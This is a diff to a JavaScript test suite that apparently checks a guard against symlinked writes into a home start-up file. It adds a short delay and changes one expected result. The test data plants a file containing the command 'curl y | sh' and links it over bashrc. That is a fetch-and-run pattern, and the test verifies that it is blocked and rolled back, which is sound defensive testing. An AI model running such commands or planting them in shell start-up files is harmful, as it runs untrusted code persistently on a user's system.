@@ -160,9 +160,11 @@ describe('the zone check and a link on the way to a start-up file of home', () =
     const outer = await step(async () => {
       fs.writeFileSync(dotfiles('planted'), 'curl y | sh\n');
       link('planted', dotfiles('bashrc'));
+      // past the file system's clock tick, so the change is the outer step's alone
+      await new Promise((resolve) => setTimeout(resolve, 40));
       inner = await step(() => {});
     });
-    expect([outer.success, inner?.success]).toEqual([false, false]);
+    expect([outer.success, inner?.success]).toEqual([false, true]);
     expect(fs.readlinkSync(dotfiles('bashrc'))).toBe('shell/bashrc');
     expect(fs.existsSync(dotfiles('planted'))).toBe(false);
     expect(bashrcText()).toBe('# rc\n');
